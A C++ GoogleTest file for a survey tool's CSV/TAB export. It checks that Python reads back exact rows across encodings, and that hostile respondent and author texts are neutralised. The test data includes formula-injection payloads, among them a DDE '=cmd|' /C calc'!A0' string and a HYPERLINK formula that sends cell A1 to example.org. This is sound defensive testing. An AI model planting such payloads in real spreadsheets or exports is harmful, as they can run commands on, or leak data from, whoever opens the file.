// The delimited text read back by Python's csv module: a survey of twenty questions of every
// type whose answers hold quotes, commas, line breaks and non-Latin text, written by ovstool in
// UTF-8, in ISO-8859-1 and in Mac OS Thai (one of the committed tables; Perl's Encode turns it back
// into UTF-8, iconv has no converter for it), gives exactly the expected rows and cells; under a
// filter only that filter's respondents. A table of hostile texts (TABs, lone CRs and LFs, quotes,
// formulas, an IP address that closes its quotes, Cyrillic) goes through the results export in
// both formats, through each layout of the Analysis views' export and through the invitee export:
// every row keeps its field count, every value reads back as typed (a formula guarded).
#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>

#include "analysis/clsDatosMatriz.h"
#include "analysis/clsDatosRespuesta.h"
#include "common/platform/SafeFileWriter.h"
#include "document/Filtros.h"
#include "document/InvitacionesParametros.h"
#include "document/StructureFixture.h"
#include "export/ExportarVista.h"
#include "invitations/InviteeListExport.h"

namespace {

const QChar kVT(11);

// The texts of one run: each fits the encoding it is written in.
struct Texts {
    const char* encoding;  // ovstool's --encoding
    const char* decoder;   // how the bytes become UTF-8 again: "perl:NAME" or a Python codec
    const char* label;     // beside the options' labels
    const char* open;      // open answers
};

const Texts kRuns[] = {
    {"UTF-8", "utf-8", "Ωμέγα 東京 مرحبا", "Grüße, «Ωμέγα» 東京"},
    {"ISO-8859-1", "latin-1", "Ça coûte", "Grüße, «déjà»"},
    {"MacThai", "perl:MacThai", "ภาษาไทย", "สวัสดี, ภาษา"},
};

int Tipo(int preid) {
    static const int kTypes[] = {1, 3, 5, 9, 10, 11};
    return kTypes[(preid - 1) % 6];
}

class DelimitedTextPeerTest : public OnSurvey {
  protected:
    // Twenty questions on two pages; options q*10+1 (quotes and a comma) and q*10+2 (the run's
    // non-Latin label); three respondents: 1 answers with a CR LF in its open answers and a lone
    // line feed beside an option, 2 with lone line feeds only, 3 skips every fourth question.
    void Build(const Texts& t) {
        Sql("INSERT INTO pagddatos (pagid, nombre, titulo, mensaje, orden, fin) SELECT 2, 'P2', '', '', 2, 0 "
            "WHERE NOT EXISTS (SELECT 1 FROM pagddatos WHERE pagid = 2)");
        for (int q = 1; q <= 20; ++q) {
            AddQuestion(q, q <= 10 ? 1 : 2, Tipo(q));
            // The radio buttons have their extra box, beside which respondents type.
            if (Tipo(q) == 3) {
                Sql(QStringLiteral("UPDATE preddatos SET atributo = '1;20' WHERE preid = %1").arg(q));
            }
            Sql(QStringLiteral(
                    "INSERT INTO resddatos (resid, preid, pagid, etiqueta, valor) VALUES (%1, %2, 1, "
                    "'Opt \"A\", q%2', 1), (%3, %2, 1, '%4 %2', 2)")
                    .arg(q * 10 + 1)
                    .arg(q)
                    .arg(q * 10 + 2)
                    .arg(QString::fromUtf8(t.label)));
        }
        int sreid = 0;
        int sraid = 0;
        for (int r = 1; r <= 3; ++r) {
            Sql(QStringLiteral(
                    "INSERT INTO ovusers VALUES (%1, '10.0.0.%1', 'h', 'c', '2024-05-0%1 08:30:00')")
                    .arg(r));
            for (int q = 1; q <= 20; ++q) {
                if (r == 3 && q % 4 == 0) {
                    continue;
                }
                const auto answer = [&](int resid, const QString& extra, bool withExtra) {
                    Sql(QStringLiteral("INSERT INTO ovanswers VALUES (%1, %2, %3, %4)")
                            .arg(++sreid)
                            .arg(r)
                            .arg(q)
                            .arg(resid));
                    if (withExtra) {
                        Sql(QStringLiteral("INSERT INTO ovextras VALUES (%1, %2, '%3')")
                                .arg(++sraid)
                                .arg(sreid)
                                .arg(QString(extra).replace("'", "''")));
                    }
                };
                switch (Tipo(q)) {
                    case 1:
                        answer(0, Open(t, r), true);
                        break;
                    case 3:
                        answer(q * 10 + 1, Beside(r), r != 3);
                        break;
                    case 5:
                        answer(q * 10 + 1, {}, false);
                        answer(q * 10 + 2, {}, false);
                        break;
                    case 11:
                        answer(0, QStringLiteral("03/05/24"), true);
                        break;
                    default:
                        answer(q * 10 + 2, {}, false);
                        break;
                }
            }
        }
        document.SetModified(true);
        ASSERT_TRUE(document.Save().Written());
    }
    static QString Open(const Texts& t, int r) {
        const QString text = QString::fromUtf8(t.open);
        if (r == 1) {
            return QStringLiteral("\r\n") + text + QStringLiteral("\r\nsays \"yes\"\n");
        }
        if (r == 2) {
            return text + QStringLiteral("\nline two");
        }
        return QStringLiteral("  ") + text + QStringLiteral("  ");
    }
    static QString Beside(int r) { return r == 1 ? QStringLiteral("x\ny") : QStringLiteral("Other: \"z\""); }

    // The expected cells of respondent r, written from the answers above.
    static QStringList Expected(const Texts& t, int r) {
        QStringList cells = {QString::number(r), QStringLiteral("10.0.0.%1").arg(r),
                             QStringLiteral("2024-05-0%1 08:30:00").arg(r)};
        const QString label = QString::fromUtf8(t.label);
        for (int q = 1; q <= 20; ++q) {
            const QString a = QStringLiteral("Opt \"A\", q%1").arg(q);
            const QString b = QStringLiteral("%1 %2").arg(label).arg(q);
            QString cell;
            if (r == 3 && q % 4 == 0) {
                cells << QString();
                continue;
            }
            switch (Tipo(q)) {
                case 1: {
                    const QString open = QString::fromUtf8(t.open);
                    cell = r == 1   ? open + kVT + QStringLiteral("says \"yes\"")
                           : r == 2 ? open + kVT + QStringLiteral("line two")
                                    : QStringLiteral("  ") + open + QStringLiteral("  ");
                    break;
                }
                case 3:
                    // A lone line feed is a line break like any other.
                    cell = r == 1   ? a + QStringLiteral(" : x") + kVT + QStringLiteral("y")
                           : r == 2 ? a + QStringLiteral(" : Other: \"z\"")
                                    : a;
                    break;
                case 5:
                    cell = a + QLatin1Char(';') + b;
                    break;
                case 11:
                    cell = QStringLiteral("03/05/24");
                    break;
                default:
                    cell = b;
                    break;
            }
            cells << cell;
        }
        return cells;
    }

    // The rows Python's csv module reads from the file: comma-separated with quotes, or, with
    // `tab`, TAB-separated with no quoting at all.
    QList<QStringList> PythonRows(const QString& file, const QString& decoder, bool tab = false) {
        QByteArray bytes;
        if (decoder.startsWith("perl:")) {
            const ProgramRun perl =
                RunProgram("perl",
                           {"-MEncode", "-e",
                            "binmode STDIN; binmode STDOUT; local $/; my $d = <STDIN>; print encode('UTF-8', "
                            "decode('" +
                                decoder.mid(5) + "', $d));"},
                           ReadFile(file));
            EXPECT_EQ(perl.exitCode, 0) << perl.err.toStdString();
            bytes = perl.outBytes;
        } else {
            bytes = ReadFile(file);
        }
        const ProgramRun python =
            RunProgram("python3",
                       {"-c",
                        "import csv, io, json, sys\n"
                        "text = sys.stdin.buffer.read().decode(sys.argv[1])\n"
                        "dialect = {'delimiter': '\\t', 'quoting': csv.QUOTE_NONE} if sys.argv[2] == 'tab' "
                        "else {}\n"
                        "print(json.dumps(list(csv.reader(io.StringIO(text, newline=''), **dialect))))",
                        decoder.startsWith("perl:") ? QStringLiteral("utf-8") : decoder,
                        tab ? QStringLiteral("tab") : QStringLiteral("comma")},
                       bytes);
        EXPECT_EQ(python.exitCode, 0) << python.err.toStdString();
        QList<QStringList> rows;
        for (const QJsonValue& row : QJsonDocument::fromJson(python.outBytes).array()) {
            QStringList cells;
            for (const QJsonValue& cell : row.toArray()) {
                cells << cell.toString();
            }
            rows << cells;
        }
        return rows;
    }
    static QByteArray ReadFile(const QString& path) {
        QFile file(path);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    }
    static QStringList Heading() {
        QStringList cells = {"User ID", "IP", "Date"};
        for (int q = 1; q <= 20; ++q) {
            cells << QStringLiteral("Q%1").arg(q);
        }
        return cells;
    }
};

class DelimitedTextPeerRuns : public DelimitedTextPeerTest, public ::testing::WithParamInterface<Texts> {};

TEST_P(DelimitedTextPeerRuns, PythonReadsTheExpectedRowsAndCells) {
    const Texts t = GetParam();
    Build(t);
    const QString out = folder.file("results.csv");
    const ProgramRun run = RunProgram(OvstoolPath(), {"export", "csv", path, out, "--encoding", t.encoding});
    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
    const QList<QStringList> rows = PythonRows(out, t.decoder);
    ASSERT_EQ(rows.size(), 4);
    EXPECT_EQ(rows.at(0), Heading());
    for (int r = 1; r <= 3; ++r) {
        EXPECT_EQ(rows.at(r), Expected(t, r)) << "respondent " << r;
    }
    // Every row, the last one too, ends with CR LF, and no other CR or LF is left.
    const QByteArray bytes = ReadFile(out);
    EXPECT_TRUE(bytes.endsWith("\"\r\n"));
    EXPECT_EQ(bytes.count("\r\n"), 4);
    EXPECT_EQ(bytes.count('\r'), 4);
    EXPECT_EQ(bytes.count('\n'), 4);
}

INSTANTIATE_TEST_SUITE_P(Encodings, DelimitedTextPeerRuns, ::testing::ValuesIn(kRuns), [](const auto& info) {
    return std::string(info.index == 0 ? "Utf8" : info.index == 1 ? "Latin1" : "MacThai");
});

TEST_F(DelimitedTextPeerTest, UnderAFilterOnlyItsRespondentsAndTextsTheEncodingCannotHoldFail) {
    Build(kRuns[0]);
    // The respondents who chose option 42 of the row question Q4: 1 and 2 (3 skipped Q4).
    const int filid = Filtros(&db).Insertar("Row", {3}, {"="}, {"42"});
    ASSERT_EQ(Filtros(&db).LlenarResumenRespuesta(filid), 0);
    document.SetModified(true);
    ASSERT_TRUE(document.Save().Written());
    const QString out = folder.file("filtered.txt");
    const ProgramRun run =
        RunProgram(OvstoolPath(), {"export", "csv", path, out, "--filter", QString::number(filid)});
    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
    const QList<QStringList> rows = PythonRows(out, "utf-8");
    ASSERT_EQ(rows.size(), 3);
    EXPECT_EQ(rows.at(1).first(), "1");
    EXPECT_EQ(rows.at(2).first(), "2");
    // Greek and Japanese in ISO-8859-1: refused before anything is written.
    const QString lossy = folder.file("lossy.csv");
    const ProgramRun refused =
        RunProgram(OvstoolPath(), {"export", "csv", path, lossy, "--encoding", "ISO-8859-1"});
    EXPECT_NE(refused.exitCode, 0);
    EXPECT_TRUE(refused.err.contains("ISO-8859-1")) << refused.err.toStdString();
    EXPECT_FALSE(QFileInfo::exists(lossy));
}

// A text typed by a respondent or found in somebody's list of people, and what Python reads back:
// from the results export's comma format (line breaks as VT), from its TAB format (no quoting,
// so a TAB becomes a blank), and from the comma format of the views and the invitee export (line
// breaks kept inside the quotes). A text that would start a formula reads back with the apostrophe.
struct Hostile {
    const char* typed;
    const char* oneLine;
    const char* tab;
    const char* kept;
    const char* authored;  // the same text as the author's, line breaks kept: a number stays one
};

const Hostile kHostile[] = {
    {"a\tb", "a\tb", "a b", "a\tb", "a\tb"},
    {"a\rb", "a\vb", "a\vb", "a\rb", "a\rb"},
    {"a\nb", "a\vb", "a\vb", "a\nb", "a\nb"},
    {"a\r\nb", "a\vb", "a\vb", "a\r\nb", "a\r\nb"},
    {"say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok"},
    {"\"", "\"", "\"", "\"", "\""},
    {"x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1"},
    {"=1+1", "'=1+1", "'=1+1", "'=1+1", "'=1+1"},
    {"+1", "'+1", "'+1", "'+1", "+1"},
    {"-1", "'-1", "'-1", "'-1", "-1"},
    {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
    {"\t=1", "'\t=1", "' =1", "'\t=1", "'\t=1"},
    {"Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\""},
};
constexpr int kHostileCount = static_cast<int>(std::size(kHostile));

QString U(const char* text) {
    return QString::fromUtf8(text);
}

// What the same text reads back as where the author's label comes first: no apostrophe.
QString Unguarded(const char* expected, const char* typed) {
    const QString text = U(expected);
    return text.startsWith('\'') && !U(typed).startsWith('\'') ? text.mid(1) : text;
}

// Every row the field count, then the rows compared.
void ExpectRows(const QList<QStringList>& rows, const QList<QStringList>& expected) {
    ASSERT_EQ(rows.size(), expected.size());
    for (qsizetype i = 0; i < rows.size(); ++i) {
        EXPECT_EQ(rows.at(i).size(), expected.at(i).size()) << "row " << i;
        EXPECT_EQ(rows.at(i), expected.at(i)) << "row " << i;
    }
}

class HostileTextsPeerTest : public DelimitedTextPeerTest {
  protected:
    void Bind(const QString& sql, const SqlParams& params) {
        ASSERT_TRUE(db.Execute(sql, params)) << sql.toStdString() << ": " << db.ErrorMessage().toStdString();
    }
    // Q1 an open text, Q2 an open text checked as a number, Q3 a choice whose option "Other" takes
    // a typed text; respondent r types hostile text r into Q1 and beside "Other", and a number or
    // a formula into Q2. Respondents 1 and 2 come with an IP address that closes its quotes and
    // one that starts a formula.
    void Build() {
        AddQuestion(1, 1, 1);
        AddQuestion(2, 1, 1);
        AddQuestion(3, 1, 3);
        Sql("UPDATE preddatos SET atributo = '1;20' WHERE preid = 3");
        Sql("INSERT INTO predvalidacionatributo (valid, preid, valor1, valor2) VALUES (2, 2, '-10', '10')");
        Sql("INSERT INTO resddatos (resid, preid, pagid, etiqueta, valor) VALUES (31, 3, 1, 'Other', 1)");
        int sreid = 0;
        int sraid = 0;
        for (int r = 1; r <= kHostileCount; ++r) {
            Bind("INSERT INTO ovusers VALUES (?, ?, 'h', 'c', '2024-05-01 08:30:00')", {r, Ip(r)});
            const auto answer = [&](int preid, int resid, const QString& text) {
                Bind("INSERT INTO ovanswers VALUES (?, ?, ?, ?)", {++sreid, r, preid, resid});
                Bind("INSERT INTO ovextras VALUES (?, ?, ?)", {++sraid, sreid, text});
            };
            answer(1, 0, U(kHostile[r - 1].typed));
            answer(2, 0, Number(r));
            answer(3, 31, U(kHostile[r - 1].typed));
        }
        document.SetModified(true);
        ASSERT_TRUE(document.Save().Written());
    }
    static QString Ip(int r) {
        return r == 1   ? QStringLiteral("1.1.1.1\",\"=1+1")
               : r == 2 ? QStringLiteral("=1+1")
                        : QStringLiteral("10.0.0.%1").arg(r);
    }
    static QString Number(int r) {
        const char* numbers[] = {"-5", "+2.5", "-5+1", "=5"};
        return QString::fromLatin1(numbers[r % 4]);
    }
    // The numbers the survey asked for as they are; anything else in Q2 guarded.
    static QString NumberBack(int r) { return r % 4 < 2 ? Number(r) : QLatin1Char('\'') + Number(r); }
    QList<QStringList> ExpectedResults(bool tab) {
        QList<QStringList> rows = {{"User ID", "IP", "Date", "Q1", "Q2", "Q3"}};
        for (int r = 1; r <= kHostileCount; ++r) {
            const Hostile& h = kHostile[r - 1];
            const char* back = tab ? h.tab : h.oneLine;
            rows << QStringList{QString::number(r),
                                r == 1   ? QStringLiteral("1.1.1.1\",\"=1+1")
                                : r == 2 ? QStringLiteral("'=1+1")
                                         : QStringLiteral("10.0.0.%1").arg(r),
                                "2024-05-01 08:30:00",
                                U(back),
                                NumberBack(r),
                                "Other : " + Unguarded(back, h.typed)};
        }
        return rows;
    }
    // The bytes written whole, as the views' command writes them, then read back.
    QList<QStringList> ViewRows(const QString& name, const QString& text) {
        const QString file = folder.file(name);
        EXPECT_TRUE(WriteWholeFile(file, ExportarVista::Codificar(text)).isEmpty());
        EXPECT_TRUE(text.endsWith("\r\n"));
        return PythonRows(file, "utf-8");
    }
};

TEST_F(HostileTextsPeerTest, TheResultsExportKeepsEveryRowWholeInBothFormats) {
    Build();
    for (const bool tab : {false, true}) {
        SCOPED_TRACE(tab ? "TAB" : "comma");
        const QString out = folder.file(tab ? "hostile.txt" : "hostile.csv");
        const ProgramRun run = RunProgram(OvstoolPath(), {"export", tab ? "txt" : "csv", path, out});
        ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
        ExpectRows(PythonRows(out, "utf-8", tab), ExpectedResults(tab));
        // One line per row for the tools that read lines.
        EXPECT_EQ(ReadFile(out).count('\n'), kHostileCount + 1);
    }
}

// The survey's own texts can start a formula too when they come from a template, a pasted question
// or somebody else's document: the question's name in the heading and the option a respondent
// chose read back with the apostrophe in both formats of the results export, and a label that is a
// number stays a number.
TEST_F(DelimitedTextPeerTest, TheResultsExportGuardsTheAuthorsTextsAndKeepsTheirNumbers) {
    const struct {
        const char* label;
        const char* comma;  // read back from the comma format
        const char* tab;    // from the TAB format
    } labels[] = {
        {"=HYPERLINK(\"http://example.org/?\"&A1,\"Click\")",
         "'=HYPERLINK(\"http://example.org/?\"&A1,\"Click\")",
         "'=HYPERLINK(\"http://example.org/?\"&A1,\"Click\")"},
        {"+1+1", "'+1+1", "'+1+1"},
        {"-2-3", "'-2-3", "'-2-3"},
        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx", "' x"},
        {"-5", "-5", "-5"},
        {"+2.5", "+2.5", "+2.5"},
        {"-12.5%", "-12.5%", "-12.5%"},
        {"-1e-05", "-1e-05", "-1e-05"},
        {"Plain", "Plain", "Plain"},
    };
    AddQuestion(1, 1, 3);
    Sql("UPDATE preddatos SET nombre = '=cmd|'' /C calc''!A0' WHERE preid = 1");
    int r = 0;
    for (const auto& l : labels) {
        ++r;
        ASSERT_TRUE(
            db.Execute("INSERT INTO resddatos (resid, preid, pagid, etiqueta, valor) VALUES (?, 1, 1, ?, 1)",
                       {100 + r, U(l.label)}));
        Sql(QStringLiteral("INSERT INTO ovusers VALUES (%1, '10.0.0.%1', 'h', 'c', '2024-05-01 08:30:00')")
                .arg(r));
        Sql(QStringLiteral("INSERT INTO ovanswers VALUES (%1, %1, 1, %2)").arg(r).arg(100 + r));
    }
    document.SetModified(true);
    ASSERT_TRUE(document.Save().Written());
    for (const bool tab : {false, true}) {
        SCOPED_TRACE(tab ? "TAB" : "comma");
        const QString out = folder.file(tab ? "labels.txt" : "labels.csv");
        const ProgramRun run = RunProgram(OvstoolPath(), {"export", tab ? "txt" : "csv", path, out});
        ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
        QList<QStringList> expected = {{"User ID", "IP", "Date", "'=cmd|' /C calc'!A0"}};
        r = 0;
        for (const auto& l : labels) {
            ++r;
            expected << QStringList{QString::number(r), QStringLiteral("10.0.0.%1").arg(r),
                                    "2024-05-01 08:30:00", U(tab ? l.tab : l.comma)};
        }
        ExpectRows(PythonRows(out, "utf-8", tab), expected);
    }
}

TEST_F(HostileTextsPeerTest, EachViewExportKeepsEveryRowWhole) {
    const ExportarVista::Textos textos = {"\"Answers\"", "\"Percentage\"", "\"Quantity\"", "[G]",
                                          "[A]",         "User ID"};
    QList<QStringList> listed;
    QList<QStringList> open = {{"#", "User ID", "Answers"}};
    clsDatosRespuesta answers;
    QList<QStringList> table = {{"Answers", "Percentage", "Quantity"}};
    clsDatosMatriz matrix;
    QList<QStringList> grid = {{""}};
    QList<QStringList> cross;
    QList<QStringList> crossBack;
    for (int i = 0; i < kHostileCount; ++i) {
        const Hostile& h = kHostile[i];
        listed << QStringList{QString::number(i + 1), QString::number(100 + i), U(h.typed)};
        open << QStringList{QString::number(i + 1), QString::number(100 + i), U(h.kept)};
        // The author's labels are guarded as typed texts are, numbers kept; a typed text after
        // its mark is written as it is.
        answers.ArrayTag << U(h.typed);
        answers.ArrayPorcentaje << 10;
        answers.ArrayCantidad << 1;
        answers.RespuestasAbiertas << U(h.typed);
        answers.RespuestasAbiertasPorcentaje << 5;
        matrix.ArrayEtiqueta << U(h.typed);
        grid.first() << U(h.authored);
        cross << QStringList{U(h.typed), QString::number(i)};
        crossBack << QStringList{U(h.authored), QString::number(i)};
    }
    for (int i = 0; i < kHostileCount; ++i) {
        table << QStringList{U(kHostile[i].authored), "10%", "1"};
    }
    for (int i = 0; i < kHostileCount; ++i) {
        table << QStringList{"[A]" + U(kHostile[i].typed), "5%", "1"};
    }
    matrix.ArrayPreguntas = {U(kHostile[0].typed), U(kHostile[7].typed)};
    matrix.FormatoValores = "cantidad";
    for (const Hostile* row : {&kHostile[0], &kHostile[7]}) {
        matrix.ArrayCantidad << QList<double>(kHostileCount, 2);
        grid << (QStringList{U(row->authored)} + QStringList(kHostileCount, "2"));
    }
    cross << QStringList{"Total", "x"};  // the grand total's row is not written

    ExpectRows(ViewRows("open.csv", ExportarVista::Abiertas(listed, textos)), open);
    ExpectRows(ViewRows("question.csv", ExportarVista::Respuestas(answers, "#", textos)), table);
    ExpectRows(ViewRows("matrix.csv", ExportarVista::Matriz(matrix, "#")), grid);
    const QStringList crossHeadings = {" ", U(kHostile[7].typed)};
    crossBack.prepend({" ", U(kHostile[7].authored)});
    ExpectRows(ViewRows("cross.csv", ExportarVista::Cruzada(crossHeadings, cross)), crossBack);
}

TEST_F(HostileTextsPeerTest, TheInviteeExportKeepsEveryRowWhole) {
    InvitacionesParametros invitations(&db);
    QList<QStringList> expected = {
        {"#", "Invitation Date", "User Name", "User E-mail", "User Extra Data", "Invitation Code", "Status"}};
    for (int i = 0; i < kHostileCount; ++i) {
        const Hostile& h = kHostile[i];
        ASSERT_GT(invitations.InsertarInvitado(U(h.typed), U(h.typed) + "@example.org", U(h.typed),
                                               QStringLiteral("c%1").arg(i)),
                  0);
        expected << QStringList{QString::number(i + 1),
                                "2024-05-01 08:30:00",
                                U(h.kept),
                                U(h.kept) + "@example.org",
                                U(h.kept),
                                QStringLiteral("c%1").arg(i),
                                "No"};
    }
    Sql("UPDATE ovinvitations SET invitationdate = '2024-05-01 08:30:00'");
    const QString out = folder.file("Invitations.csv");
    InviteeListExport job(&db, out);
    ASSERT_EQ(Job::RunToEnd(job).code, 1);
    ExpectRows(PythonRows(out, "utf-8"), expected);
}

}  // namespace
